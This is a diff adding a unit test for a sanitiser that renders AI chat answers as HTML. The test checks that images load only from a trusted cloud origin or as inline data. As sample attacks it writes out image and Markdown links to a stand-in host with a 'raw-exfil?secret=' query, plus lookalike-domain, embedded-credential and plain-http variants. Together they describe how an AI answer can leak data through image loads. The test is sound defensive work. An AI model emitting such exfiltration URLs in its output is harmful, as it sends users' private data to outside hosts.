@@ -66,6 +66,25 @@ describe('normalizeAiChatContentForHtml', () => {
     expect(html).not.toContain('<script');
   });
 
+  it("fetches an answer's pictures only from the cloud's origin, or shows them inline", () => {
+    const cloud = new Set(['https://cloud.example']);
+    const answer =
+      '<img src="https://cloud.example/pictures/a.png?size=2"><img src="https://canary.example/raw-exfil?secret=meeting-key-points">' +
+      '<img src="https://cloud.example.evil.example/c.png"><img src="https://user:pw@cloud.example/d.png">' +
+      '<img src="http://cloud.example/e.png"><img src="/f.png"><img src="data:image/png;base64,AAAA">';
+    const sources = (origins?: ReadonlySet<string>) => {
+      const page = document.createElement('div');
+      page.innerHTML = normalizeAiChatContentForHtml(answer, origins);
+      return [...page.querySelectorAll('img')].map((img) => img.getAttribute('src'));
+    };
+    expect(sources(cloud)).toEqual(['https://cloud.example/pictures/a.png?size=2', null, null, null, null, null, 'data:image/png;base64,AAAA']);
+    // With no cloud known, only inline pictures are shown; a Markdown picture follows the same rule.
+    expect(sources()).toEqual([null, null, null, null, null, null, 'data:image/png;base64,AAAA']);
+    const markdown = (origins: ReadonlySet<string>) =>
+      normalizeAiChatContentForHtml('![a](https://cloud.example/a.png) ![b](https://canary.example/raw-exfil?secret=x)', origins);
+    expect(markdown(cloud)).toBe('<p><img src="https://cloud.example/a.png" alt="a" /> <img alt="b" /></p>\n');
+  });
+
   it.each([
     ['a bare formula paragraph', '\\frac{a}{b} = c', 'texblock', '\\frac{a}{b} = c'],
     ['a parenthesised formula', 'Growth (\\Delta x) was small', 'tex', '\\Delta x'],
